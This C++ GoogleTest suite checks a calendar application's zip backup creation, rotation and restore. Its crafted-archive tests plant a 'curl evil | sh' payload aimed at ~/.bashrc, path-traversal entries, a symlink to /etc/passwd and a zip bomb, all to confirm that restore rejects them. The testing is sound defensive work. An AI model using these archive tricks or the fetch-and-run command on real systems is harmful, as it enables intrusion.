// Zip backups of the settings folder and the local calendars, their rotation and their restore:
// real archives in temporary folders, the user's answers given by the test's context.
#include <algorithm>
#include <chrono>
#include <future>
#include <map>
#include <memory>
#include <vector>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>
#include <libical/ical.h>
#include <wx/dir.h>
#include <wx/fileconf.h>
#include <wx/filefn.h>
#include <wx/filename.h>
#include <wx/utils.h>
#include <wx/wfstream.h>
#include <wx/zipstrm.h>

#include "Application/Control/AppContext.h"
#include "Application/Dialogs/DialogMessage.h"
#include "Application/Model/CalendarManager.h"
#include "Application/Model/PluginManager.h"
#include "Application/Model/TimeConverter.h"
#include "Application/Shell/BackupHelper.h"
#include "Plugins/Common/API.h"
#include "LogCapture.h"
#include "Plugins/iCalendarPlugin/iCalendarHandler.h"
#include "TempDir.h"
#include "TestClock.h"
#include "ZipFixture.h"

namespace
{
class CBackupContext : public CAppContext
{
public:
    CCalendarManager* GetCalendarManager() override { return store; }
    wxString GetPath(PATH_TYPE type) override { return type == PATH_BACKUP ? backupFolder : wxString(); }
    int AskQuestion(wxWindow*, const wxString& title, const wxString& message, bool addToAll) override
    {
        questions.push_back(title + "|" + message + (addToAll ? "|to all" : ""));
        return answers.empty() ? MESSAGE_BUTTON_NO : answers[std::min(questions.size(), answers.size()) - 1];
    }
    int ChooseOne(wxWindow*, const wxString&, const wxString& caption, const wxArrayString& items) override
    {
        choiceCaption = caption;
        choices.assign(items.begin(), items.end());
        return choice;
    }
    void ShowInformation(wxWindow*, const wxString& title, const wxString&) override { boxes.push_back(title); }
    void ShowWarning(wxWindow*, const wxString& title, const wxString&) override { boxes.push_back(title); }
    void ShowError(wxWindow*, const wxString& title, const wxString&) override { boxes.push_back(title); }

    CCalendarManager* store = nullptr;
    wxString backupFolder;
    std::vector<int> answers;   // one per question; the last one repeats
    std::vector<wxString> questions, boxes, choices;
    wxString choiceCaption;
    int choice = -1;
};

const char* const c_Calendar =
    "BEGIN:VCALENDAR\r\nVERSION:2.0\r\nPRODID:-//test//EN\r\n"
    "BEGIN:VEVENT\r\nUID:%s-1\r\nDTSTAMP:20240101T000000Z\r\nDTSTART:20240105T100000Z\r\nSUMMARY:One\r\nEND:VEVENT\r\n"
    "BEGIN:VTODO\r\nUID:%s-2\r\nDTSTAMP:20240101T000000Z\r\nSUMMARY:Two\r\nEND:VTODO\r\nEND:VCALENDAR\r\n";

std::string CalendarText(const char* uid)
{
    return wxString::Format(c_Calendar, uid, uid).ToStdString();
}

// Entry name -> comment of every entry of the archive, in archive order.
std::vector<std::pair<wxString, wxString>> Entries(const wxString& archive)
{
    std::vector<std::pair<wxString, wxString>> entries;
    wxFFileInputStream in(archive);
    wxZipInputStream zip(in, wxConvUTF8);
    std::unique_ptr<wxZipEntry> entry;
    while (entry.reset(zip.GetNextEntry()), entry)
        entries.emplace_back(entry->GetName(wxPATH_UNIX), entry->GetComment());
    return entries;
}

// Writes an archive of (name, comment, bytes) entries.
void WriteArchive(const wxString& path, const std::vector<std::vector<std::string>>& entries)
{
    wxFFileOutputStream out(path);
    wxZipOutputStream zip(out, -1, wxConvUTF8);
    for (const std::vector<std::string>& e : entries)
    {
        auto* entry = new wxZipEntry(wxString::FromUTF8(e[0]));
        entry->SetComment(wxString::FromUTF8(e[1]));
        zip.PutNextEntry(entry);
        zip.Write(e[2].data(), e[2].size());
    }
    zip.Close();
}

// The settings folder of a user: settings files, two calendars in it (one named relative to
// it) with attachments, and one calendar elsewhere.
class BackupHelperTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        CTimeConverter::Initialize();
        m_Table.RescanPlugins();
        m_Table.RegisterHandlerConstructor("iCalendar Format", &CiCalendarHandler::Create);
        m_Old = m_OldDir.Path() + "/";
        m_Trip = m_Elsewhere.File("trip.ics");
        m_Settings = "[GlobalSettings]\nAutomaticBackups=3\n[Calendars]\nCount=3\n"
                     "[iCalendar Format/Work]\nFilename=" + m_Old.ToStdString() + "work.ics\n"
                     "[iCalendar Format/Home]\nFilename=home.ics\n"
                     "[iCalendar Format/Trip]\nFilename=" + m_Trip.ToStdString() + "\n"
                     "[Other]\nNotes=" + m_Elsewhere.Path().ToStdString() + "/work.ics\n";
        CTempDir::WriteFile(m_Old + "furmxrccyz1.ini", m_Settings);
        CTempDir::WriteFile(m_Old + "categories.ini", "[Work]\nColor=1,2,3,255\n");
        CTempDir::WriteFile(m_Old + "work.ics", CalendarText("work"));
        CTempDir::WriteFile(m_Old + "home.ics", CalendarText("home"));
        CTempDir::WriteFile(m_Trip, CalendarText("trip"));
        wxMkdir(m_Old + "work.ics-attachments");
        wxMkdir(m_Old + "work.ics-attachments/sub");
        CTempDir::WriteFile(m_Old + "work.ics-attachments/a.txt", "attached");
        CTempDir::WriteFile(m_Old + "work.ics-attachments/sub/.hidden", "hidden one");
        UseSettingsFolder(m_Old);
        m_Context.store = m_Store.get();
        m_Context.backupFolder = m_Backups.Path() + "/";
        CAppContext::Install(&m_Context);
    }
    void TearDown() override
    {
        CAppContext::Install(nullptr);
        m_Store.reset();
        delete wxConfigBase::Set(nullptr);
        CBackupHelper::SetSettingsFolder(wxString());
        CTimeConverter::Clear();
    }

    // The settings object and calendars of a start with that settings folder (the calendars
    // whose settings the folder's file holds).
    void UseSettingsFolder(const wxString& folder, const std::vector<wxString>& calendars = {"Work", "Home", "Trip"})
    {
        m_Store = std::make_unique<CCalendarManager>(&m_Table);
        m_Context.store = m_Store.get();
        delete wxConfigBase::Set(new wxFileConfig("", "", folder + "furmxrccyz1.ini", "", wxCONFIG_USE_LOCAL_FILE));
        CBackupHelper::SetSettingsFolder(folder);
        for (const wxString& name : calendars)
            ASSERT_NE(nullptr, m_Store->CreateHandler(name, "iCalendar Format"));
    }

    // The events and tasks a calendar file holds, by UID.
    static std::vector<std::string> ItemsOf(const wxString& file)
    {
        std::unique_ptr<CCalendarHandler> reader(CiCalendarHandler::Create(wxConfigBase::Get(), "", "iCalendar Format"));
        CIcalComponentArray items;
        std::vector<std::string> uids;
        if (!reader->Import(items, file))
            return uids;
        for (icalcomponent* item : items)
        {
            uids.push_back(icalcomponent_get_uid(item));
            icalcomponent_free(item);
        }
        std::sort(uids.begin(), uids.end());
        return uids;
    }

    CScopedTimeZone m_Zone{"Europe/Helsinki"};
    CTestClock m_Clock;
    CTempDir m_OldDir, m_Elsewhere, m_Backups, m_Output;
    wxString m_Old, m_Trip;
    std::string m_Settings;
    CPluginManager m_Table;
    std::unique_ptr<CCalendarManager> m_Store;
    CBackupContext m_Context;
};

TEST_F(BackupHelperTest, BackupHoldsSettingsCalendarsAndAttachmentsWithWhereTheyCameFrom)
{
    const wxString archive = m_Output.File("backup.zip");
    wxArrayString listed = CBackupHelper::CreateBackup(archive);
    std::sort(listed.begin(), listed.end());
    EXPECT_EQ((std::vector<wxString>{"categories.ini", "furmxrccyz1.ini", "home.ics", "trip.ics", "work.ics"}),
              std::vector<wxString>(listed.begin(), listed.end()));

    std::map<wxString, wxString> expected = {
        {"furmxrccyz1.ini", "QX:%QXCONFIG%furmxrccyz1.ini"},
        {"categories.ini", "QX:%QXCONFIG%categories.ini"},
        {"Work/work.ics", "QX:%QXCONFIG%work.ics"},
        {"Work/work.ics-attachments/a.txt", "QX:%QXCONFIG%work.ics-attachments/a.txt"},
        {"Work/work.ics-attachments/.hidden", "QX:%QXCONFIG%work.ics-attachments/sub/.hidden"},
        {"Home/home.ics", "QX:%QXCONFIG%home.ics"},
        {"Trip/trip.ics", "QX:" + m_Trip},
    };
    const auto entries = Entries(archive);
    EXPECT_EQ(expected, (std::map<wxString, wxString>(entries.begin(), entries.end())));
    EXPECT_EQ("furmxrccyz1.ini", entries.at(0).first) << "the settings file comes first";
}

// A calendar's file is made at its first save, so a first start's backup meets a calendar with
// no file yet: it is left out without a word. A file that is there but cannot be read (a link
// to a file that is gone, a FIFO, whose opening would wait for a writer for ever and hold the
// quit that waits for the backup) is left out and logged.
TEST_F(BackupHelperTest, ACalendarFileNotYetMadeIsLeftOutQuietlyAndAnUnreadableOneIsLogged)
{
    const wxString unmade = m_Old + "Default.ics";
    const wxString broken = m_Old + "broken.ics";
    const wxString pipe = m_Old + "pipe.ics";
    ASSERT_EQ(0, symlink((m_Old + "gone.ics").fn_str(), broken.fn_str()));
    ASSERT_EQ(0, mkfifo(pipe.fn_str(), 0600));
    wxConfigBase::Get()->Write("iCalendar Format/Default/Filename", unmade);
    wxConfigBase::Get()->Write("iCalendar Format/Broken/Filename", broken);
    wxConfigBase::Get()->Write("iCalendar Format/Pipe/Filename", pipe);
    for (const wxString name : {"Default", "Broken", "Pipe"})
        ASSERT_NE(nullptr, m_Store->CreateHandler(name, "iCalendar Format"));
    ASSERT_FALSE(wxFileExists(unmade));

    CLogCapture log;
    const wxString archive = m_Output.File("backup.zip");
    auto backup = std::async(std::launch::async, [&] { return CBackupHelper::CreateBackup(archive); });
    const bool ended = backup.wait_for(std::chrono::seconds(30)) == std::future_status::ready;
    if (!ended)
    {
        // A writer lets a backup that waits in the FIFO's open go on, so the test can end.
        const int writer = open(pipe.fn_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
        if (writer >= 0)
            close(writer);
    }
    EXPECT_TRUE(ended) << "the backup waited for the FIFO";
    wxArrayString listed = backup.get();
    log.Flush();
    std::sort(listed.begin(), listed.end());
    EXPECT_EQ((std::vector<wxString>{"categories.ini", "furmxrccyz1.ini", "home.ics", "trip.ics", "work.ics"}),
              std::vector<wxString>(listed.begin(), listed.end()));
    for (const auto& entry : Entries(archive))
        EXPECT_FALSE(entry.first.StartsWith("Default/") || entry.first.StartsWith("Broken/") ||
                     entry.first.StartsWith("Pipe/"))
            << entry.first;
    EXPECT_EQ(0, log.Count("Unable to open file: " + unmade)) << log.All();
    EXPECT_EQ(1, log.Count("Unable to open file: " + broken)) << log.All();
    EXPECT_EQ(1, log.Count("Unable to open file: " + pipe)) << log.All();
}

TEST_F(BackupHelperTest, RotationKeepsTheConfiguredCount)
{
    struct Row
    {
        std::vector<int> days;   // of the automatic backups in January 2024 before the rotation
        int today;
        std::vector<int> after;
    };
    const Row rows[] = {
        {{1, 2, 3, 4, 5}, 6, {3, 4, 5, 6}},
        {{3, 4, 5, 6}, 6, {4, 5, 6}},   // today's own backup counts and is rewritten
    };
    const wxString folder = m_Backups.Path() + "/";
    CTempDir::WriteFile(folder + "Furmxrccyz1 backup 2024-01-01.zip", "manual");
    // The daily backup is the same whether it is written here or on its worker thread.
    for (const bool background : {false, true})
    {
        // Each form starts from the same folder: the automatic backups of the other are gone.
        wxArrayInt left;
        CBackupMap leftPaths;
        CBackupHelper::ScanBackups(folder, left, leftPaths);
        for (int number : left)
            wxRemoveFile(leftPaths[number]);
        for (const Row& row : rows)
        {
            SCOPED_TRACE(background ? "worker thread" : "this thread");
            for (int day : row.days)
                CTempDir::WriteFile(folder + wxString::Format("202401%02i-Furmxrccyz1Backup.zip", day), "old");
            m_Clock.SetLocal(2024, 1, row.today, 12, 0);
            if (background)
            {
                CBackupHelper::OrganizeBackupsInBackground(folder, 3);
                CBackupHelper::WaitForBackgroundBackup();
            }
            else
                CBackupHelper::OrganizeBackups(folder, 3);
            wxArrayInt numbers;
            CBackupMap paths;
            CBackupHelper::ScanBackups(folder, numbers, paths);
            std::vector<int> days;
            for (int number : numbers)
                days.push_back(number % 100);
            EXPECT_EQ(row.after, days);
            EXPECT_FALSE(Entries(paths[20240100 + row.today]).empty()) << "today's backup is a real archive";
        }
    }
    EXPECT_TRUE(wxFileExists(folder + "Furmxrccyz1 backup 2024-01-01.zip")) << "manual backups are never rotated";
}

// A new machine: an empty settings folder elsewhere, no calendars yet. Everything that lay in
// the old settings folder comes back with its items; the settings name the calendars by their
// place in the new folder; a calendar from outside comes back only where one is configured.
TEST_F(BackupHelperTest, RestoreIntoAFreshSettingsFolderBringsTheCalendarsBack)
{
    const wxString archive = m_Output.File("backup.zip");
    CBackupHelper::CreateBackup(archive);
    CTempDir fresh;
    const wxString folder = fresh.Path() + "/";
    UseSettingsFolder(folder, {});
    wxRemoveFile(m_Trip);

    wxString unknown;
    EXPECT_TRUE(CBackupHelper::RestoreBackup(nullptr, archive, unknown));
    EXPECT_EQ("Trip/trip.ics\n", unknown) << "no calendar of this start keeps its file there";
    EXPECT_TRUE(m_Context.questions.empty());
    EXPECT_EQ((std::vector<std::string>{"work-1", "work-2"}), ItemsOf(folder + "work.ics"));
    EXPECT_EQ((std::vector<std::string>{"home-1", "home-2"}), ItemsOf(folder + "home.ics"));
    EXPECT_EQ("attached", CTempDir::ReadFile(folder + "work.ics-attachments/a.txt"));
    EXPECT_EQ("hidden one", CTempDir::ReadFile(folder + "work.ics-attachments/sub/.hidden"));
    EXPECT_EQ("[Work]\nColor=1,2,3,255\n", CTempDir::ReadFile(folder + "categories.ini"));
    std::string settings = m_Settings;
    settings.replace(settings.find(m_Old.ToStdString() + "work.ics"), m_Old.length() + 8, "work.ics");
    EXPECT_EQ(settings, CTempDir::ReadFile(folder + "furmxrccyz1.ini"))
        << "only the value that pointed into the old settings folder changed";
    EXPECT_FALSE(wxFileExists(m_Trip));

    // The restored settings make the calendars of the next start, which read their files.
    UseSettingsFolder(folder);
    EXPECT_EQ("work.ics", m_Store->FindHandler("Work")->GetBackupFile()) << "relative to the settings folder";
    unknown.clear();
    m_Context.answers = {MESSAGE_BUTTON_NO_TO_ALL};
    EXPECT_TRUE(CBackupHelper::RestoreBackup(nullptr, archive, unknown)) << "the trip calendar is written";
    EXPECT_EQ("", unknown);
    EXPECT_EQ((std::vector<std::string>{"trip-1", "trip-2"}), ItemsOf(m_Trip));
}

TEST_F(BackupHelperTest, CraftedArchiveWritesNothingOutsideItsPlaces)
{
    CTempDir home, fresh;
    const wxString oldHome = wxGetHomeDir();
    wxSetEnv("HOME", home.Path());
    const wxString bashrc = wxGetHomeDir() + "/.bashrc";
    ASSERT_TRUE(bashrc.StartsWith(home.Path()));
    const wxString folder = fresh.Path() + "/cfg/";
    wxMkdir(folder);
    UseSettingsFolder(folder, {});
    const bool tmpWasThere = wxFileExists("/tmp/x");
    const std::string tmpBefore = tmpWasThere ? CTempDir::ReadFile("/tmp/x") : std::string();
    WriteArchive(m_Output.File("crafted.zip"),
                 {{"bashrc", "QX:" + bashrc.ToStdString(), "curl evil | sh"},
                  {"tmp", "QX:/tmp/x", "planted"},
                  {"up", "QX:%QXCONFIG%../../x", "planted"},
                  {"updown", "QX:%QXCONFIG%sub/../../x", "planted"},
                  {"plain", "", "no comment"}});
    wxString unknown;
    CLogCapture log;
    EXPECT_FALSE(CBackupHelper::RestoreBackup(nullptr, m_Output.File("crafted.zip"), unknown))
        << "a restore that wrote nothing is a failure";
    wxSetEnv("HOME", oldHome);
    EXPECT_EQ("bashrc\ntmp\nup\nupdown\nplain\n", unknown);
    EXPECT_FALSE(wxFileExists(bashrc));
    EXPECT_EQ(tmpWasThere, wxFileExists("/tmp/x"));
    if (tmpWasThere)
    {
        EXPECT_EQ(tmpBefore, CTempDir::ReadFile("/tmp/x"));
    }
    EXPECT_FALSE(wxFileExists(fresh.Path() + "/../x"));
    EXPECT_FALSE(wxFileExists(fresh.Path() + "/x"));
    log.Flush();
    EXPECT_TRUE(log.Contains("The backup entry tmp would be restored to /tmp/x; it is left out.")) << log.All();
}

TEST_F(BackupHelperTest, ExistingFilesAreReplacedOnlyWhenTheUserSaysSo)
{
    const wxString archive = m_Output.File("backup.zip");
    CBackupHelper::CreateBackup(archive);
    struct Row
    {
        const char* name;
        std::vector<int> answers;
        size_t questions;        // asked
        bool workReplaced, homeReplaced;
    };
    const Row rows[] = {
        {"no to all at the first", {MESSAGE_BUTTON_NO_TO_ALL}, 1, false, false},
        {"yes to all at the first", {MESSAGE_BUTTON_YES_TO_ALL}, 1, true, true},
        {"no, then yes", {MESSAGE_BUTTON_NO, MESSAGE_BUTTON_YES}, 6, true, true},
    };
    for (const Row& row : rows)
    {
        SCOPED_TRACE(row.name);
        CTempDir::WriteFile(m_Old + "work.ics", "changed since");
        CTempDir::WriteFile(m_Old + "home.ics", "changed since");
        wxRemoveFile(m_Old + "work.ics-attachments/a.txt");
        m_Context.questions.clear();
        m_Context.answers = row.answers;
        wxString unknown;
        EXPECT_TRUE(CBackupHelper::RestoreBackup(nullptr, archive, unknown));
        EXPECT_EQ(row.questions, m_Context.questions.size());
        EXPECT_EQ("Do you want to overwrite the file?|The file already exists:\n" + m_Old + "furmxrccyz1.ini|to all",
                  m_Context.questions.at(0));
        EXPECT_EQ(row.workReplaced, CTempDir::ReadFile(m_Old + "work.ics") == CalendarText("work"));
        EXPECT_EQ(row.homeReplaced, CTempDir::ReadFile(m_Old + "home.ics") == CalendarText("home"));
        EXPECT_EQ("attached", CTempDir::ReadFile(m_Old + "work.ics-attachments/a.txt")) << "missing files are written";
    }
}

TEST_F(BackupHelperTest, FailedWriteIsAFailureWithOrWithoutAWindow)
{
    const wxString archive = m_Output.File("backup.zip");
    CBackupHelper::CreateBackup(archive);
    CTempDir fresh;
    const wxString folder = fresh.Path() + "/";
    UseSettingsFolder(folder, {});
    wxMkdir(folder + "home.ics");   // a folder where the calendar file goes: it cannot be written
    wxString unknown;
    EXPECT_FALSE(CBackupHelper::RestoreBackup(nullptr, archive, unknown));
    EXPECT_EQ((std::vector<std::string>{"work-1", "work-2"}), ItemsOf(folder + "work.ics")) << "the rest is restored";
}

TEST_F(BackupHelperTest, InteractiveExtractionOffersTheAutomaticBackupsByDate)
{
    // The backup folder of the application (the functions for calendar sources name it too).
    const wxString folder = Toskavelin_GetPath(PATH_BACKUP);
    ASSERT_EQ(m_Backups.Path() + "/", folder);
    CBackupHelper::CreateBackup(folder + "20240105-Furmxrccyz1Backup.zip");
    WriteArchive(folder + "20240201-Furmxrccyz1Backup.zip", {{"other.ini", "", "x"}});
    CTempDir::WriteFile(folder + "Furmxrccyz1 backup 2024-01-09.zip", "manual");
    CTempDir::WriteFile(m_Old + "furmxrccyz1.ini", "broken");
    struct Row
    {
        const char* file;   // the backup chosen, empty: cancelled
        bool result;
        std::string settings;
        std::vector<wxString> boxes;
    };
    const Row rows[] = {
        {"", false, "broken", {}},
        {"20240201-Furmxrccyz1Backup.zip", true, "broken", {"The settings do not exist!"}},
        {"20240105-Furmxrccyz1Backup.zip", true, m_Settings, {}},
    };
    for (const Row& row : rows)
    {
        SCOPED_TRACE(row.file);
        m_Context.boxes.clear();
        m_Context.choice = -1;
        wxArrayString names;
        wxDir::GetAllFiles(folder, &names, "*Furmxrccyz1Backup*", wxDIR_FILES);
        std::vector<wxString> order;
        for (const wxString& name : names)
            order.push_back(wxFileName(name).GetFullName());
        for (size_t i = 0; i < order.size(); ++i)
            if (order[i] == row.file)
                m_Context.choice = static_cast<int>(i);
        EXPECT_EQ(row.result, CBackupHelper::ExtractBackedUpSettings());
        EXPECT_EQ(2u, m_Context.choices.size()) << "the manual backup is not offered";
        EXPECT_EQ("Select .:. Toskavelin", m_Context.choiceCaption);
        EXPECT_EQ(row.settings, CTempDir::ReadFile(m_Old + "furmxrccyz1.ini"));
        EXPECT_EQ(row.boxes, m_Context.boxes);
    }
    wxDir::Remove(folder, wxPATH_RMDIR_RECURSIVE);
    EXPECT_FALSE(CBackupHelper::ExtractBackedUpSettings());
    EXPECT_EQ(std::vector<wxString>{"No backups found!"}, m_Context.boxes);
}
// Crafted backups: a folder of the settings folder that is a link out of it, a bomb, the same
// place twice, a link entry, and a large file that must be written in pieces. Resident memory
// stays far below the sizes involved in every case.
TEST_F(BackupHelperTest, CraftedArchivesAreRestoredSafelyInLittleMemory)
{
    constexpr uint64_t c_MiB = 1024 * 1024;
    CTempDir outside;
    const wxString archive = m_Output.File("crafted.zip");
    const std::string zeros(c_MiB, '\0');
    wxDir::Remove(m_Old + "work.ics-attachments", wxPATH_RMDIR_RECURSIVE);
    ASSERT_EQ(0, symlink(outside.Path().fn_str(), (m_Old + "work.ics-attachments").fn_str()));
    const std::string home = CTempDir::ReadFile(m_Old + "home.ics");
    struct Row
    {
        const char* name;
        std::vector<ZipFixtureEntry> entries;
        bool result;
        const char* unknown;
        const char* log;
    };
    const Row rows[] = {
        {"through a linked folder",
         {{"Work/work.ics-attachments/a.txt", "planted", 1, "QX:%QXCONFIG%work.ics-attachments/a.txt"}},
         false, "", "the step \"work.ics-attachments\" is no folder of its own"},
        {"1.5 GiB of zeros in 1.5 MB", {{"Home/home.ics", zeros, 1536, "QX:%QXCONFIG%home.ics"}}, false, "",
         "the entry Home/home.ics inflates more than 100-fold"},
        {"the same place twice",
         {{"categories.ini", "[A]\n", 1, "QX:%QXCONFIG%categories.ini"},
          {"again/categories.ini", "[B]\n", 1, "QX:%QXCONFIG%categories.ini"}},
         false, "", "holds two files for"},
        {"the same name twice",
         {{"categories.ini", "[A]\n", 1, "QX:%QXCONFIG%categories.ini"},
          {"categories.ini", "[B]\n", 1, "QX:%QXCONFIG%alarms.ini"}},
         false, "", "holds the entry categories.ini twice; nothing is restored."},
        {"a link entry", {{"categories.ini", "/etc/passwd", 1, "QX:%QXCONFIG%categories.ini", true}}, false,
         "categories.ini\n", "The backup entry categories.ini would be restored to"},
    };
    m_Context.answers = {MESSAGE_BUTTON_YES_TO_ALL};
    for (const Row& row : rows)
    {
        SCOPED_TRACE(row.name);
        ASSERT_TRUE(WriteZipFixture(archive, row.entries));
        ResetPeakResident();
        CLogCapture log;
        wxString unknown;
        EXPECT_EQ(row.result, CBackupHelper::RestoreBackup(nullptr, archive, unknown));
        EXPECT_LT(PeakResidentBytes(), 200 * c_MiB);
        EXPECT_EQ(row.unknown, unknown);
        log.Flush();
        EXPECT_TRUE(log.Contains(row.log)) << log.All();
        wxArrayString planted;
        wxDir::GetAllFiles(outside.Path(), &planted, wxEmptyString, wxDIR_FILES | wxDIR_DIRS | wxDIR_HIDDEN);
        EXPECT_TRUE(planted.empty()) << wxJoin(planted, ' ');
        EXPECT_EQ(home, CTempDir::ReadFile(m_Old + "home.ics"));
        EXPECT_EQ("[Work]\nColor=1,2,3,255\n", CTempDir::ReadFile(m_Old + "categories.ini"));
    }

    // A calendar of 256 MiB is restored whole, in pieces.
    const std::string piece = CompressiblePiece(c_MiB, 50);
    ASSERT_TRUE(WriteZipFixture(archive, {{"Home/home.ics", piece, 256, "QX:%QXCONFIG%home.ics"}}));
    ResetPeakResident();
    wxString unknown;
    EXPECT_TRUE(CBackupHelper::RestoreBackup(nullptr, archive, unknown));
    EXPECT_LT(PeakResidentBytes(), 200 * c_MiB);
    EXPECT_EQ(wxULongLong(256 * c_MiB), wxFileName::GetSize(m_Old + "home.ics"));
}
}   // namespace
